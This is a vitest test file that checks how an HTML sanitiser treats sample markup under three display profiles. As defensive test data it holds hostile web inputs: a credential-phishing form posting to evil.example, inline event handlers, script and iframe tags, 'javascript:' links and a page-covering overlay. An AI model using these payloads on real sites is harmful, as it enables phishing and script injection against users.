/*
 * Feeds HTML samples to the sanitiser under each of the three profiles and compares the result as
 * an exact string, so attribute order counts as well. The same samples appear under several
 * profiles to show how much each one keeps. The result also depends on the club host in Config,
 * which is shared state that is set before each test and cleared after it.
 */
import { afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';

import { Config } from '#/session/config';
import { HtmlProfile } from '#/widgets/html-profile';
import { HtmlSanitiser } from '#/widgets/html-sanitiser';

const club = 'https://club.example:8443';
/**
 * The form in which a communication's links are expected: they open outside the page, with the two
 * added attributes in this order.
 */
const link = (href: string, text: string) =>
  `<a href="${href}" target="_blank" rel="noopener noreferrer">${text}</a>`;

// Samples an attacker would put into a server message or a member communication.
const phishingForm =
  '<form action="https://evil.example/steal"><input name="user"><input type="password" name="p"><button>Sign in</button></form>';
/**
 * The div itself stays in a communication but loses its style, class and id; the other profiles
 * keep only its text.
 */
const overlay =
  '<div style="position:fixed;inset:0;z-index:99999" class="overlay-host" id="app">Overlay</div>';
const active =
  '<b onclick="x()">Saved</b><script>x()</script><style>body{display:none}</style><iframe src="https://evil.example"></iframe><svg><image href="https://evil.example/p.png"/></svg>';

let sanitiser: HtmlSanitiser;

beforeAll(() => {
  // Built before any test sets the host, so the expected addresses hold only if the host is read
  // when a text is sanitised.
  sanitiser = new HtmlSanitiser();
});

beforeEach(() => {
  Config.host = 'club.example:8443';
});

afterEach(() => {
  Config.host = null;
});

describe('HtmlSanitiser', () => {
  // A tag that is not kept leaves its text behind, so the list and the table run together as
  // "onecell". Scripts and style sheets go together with their content.
  it.each([
    [active, '<b>Saved</b>'],
    [phishingForm, 'Sign in'],
    [overlay, 'Overlay'],
    ['<img src="https://club.example:8443/logo.png">Hi', 'Hi'],
    [`<a href="${club}/page">link</a>`, 'link'],
    ['<p class="ion-page" data-x="1" title="t"><i>ok</i><br><u>u</u></p>', '<p><i>ok</i><br><u>u</u></p>'],
    ['<ul><li>one</li></ul><table><tbody><tr><td>cell</td></tr></tbody></table>', 'onecell'],
  ])('keeps text formatting only in a server message: %j', (html, expected) => {
    expect(sanitiser.sanitise(html, HtmlProfile.message)).toBe(expected);
  });

  // An address that is not accepted costs the tag its attribute, not its place: the image or link
  // remains without it. A path such as "/logo.png" is completed with the club's address, while the
  // same host under http does not count as the club.
  it.each([
    [active, '<b>Saved</b>'],
    [phishingForm, 'Sign in'],
    [overlay, '<div>Overlay</div>'],
    ['<img src="https://evil.example/pixel.png" alt="pixel">', '<img alt="pixel">'],
    [`<img src="${club}/logo.png">`, `<img src="${club}/logo.png">`],
    ['<img src="/logo.png">', `<img src="${club}/logo.png">`],
    ['<img src="http://club.example:8443/logo.png">', '<img>'],
    ['<img src="https://user@club.example:8443/logo.png">', '<img>'],
    ['<img src="data:image/png;base64,iVBORw0KGgo=" srcset="https://evil.example/x.png 2x">', '<img>'],
    ['<a href="https://example.org/news">News</a>', link('https://example.org/news', 'News')],
    ['<a href="mailto:desk@club.example">Mail</a>', link('mailto:desk@club.example', 'Mail')],
    ['<a href="/classes">Classes</a>', link(`${club}/classes`, 'Classes')],
    ['<a href="javascript:alert(1)">x</a><a href="//evil.example/x">y</a>', '<a>x</a><a>y</a>'],
    [
      '<h2>Hours</h2><ol><li>Mon</li></ol><table><tbody><tr><th scope="row">Sat</th><td colspan="2">9</td></tr></tbody></table>',
      '<h2>Hours</h2><ol><li>Mon</li></ol><table><tbody><tr><th scope="row">Sat</th><td colspan="2">9</td></tr></tbody></table>',
    ],
  ])('keeps formatting, lists, tables and safe links in a communication: %j', (html, expected) => {
    expect(sanitiser.sanitise(html, HtmlProfile.communication)).toBe(expected);
  });

  // Only the bare action name keeps its href, unchanged and without a target, so that the page can
  // handle it. Full addresses and paths lose theirs, even those of the club.
  it.each([
    [
      'Turn it on in your <a href="nfc-settings">device settings</a>.',
      'Turn it on in your <a href="nfc-settings">device settings</a>.',
    ],
    [
      `<a href="${club}/x">club</a><a href="javascript:alert(1)">js</a><a href="/x">path</a>`,
      '<a>club</a><a>js</a><a>path</a>',
    ],
    [`${phishingForm}${overlay}<img src="${club}/logo.png">`, 'Sign inOverlay'],
  ])("keeps formatting and links to the app's own actions in an app text: %j", (html, expected) => {
    expect(sanitiser.sanitise(html, HtmlProfile.appText)).toBe(expected);
  });

  it('keeps no image when no club host is known', () => {
    // Replaces the host set before the test; a path then has nothing to be completed with, and the
    // image loses its source.
    Config.host = null;
    expect(sanitiser.sanitise('<img src="/logo.png">', HtmlProfile.communication)).toBe('<img>');
  });
});
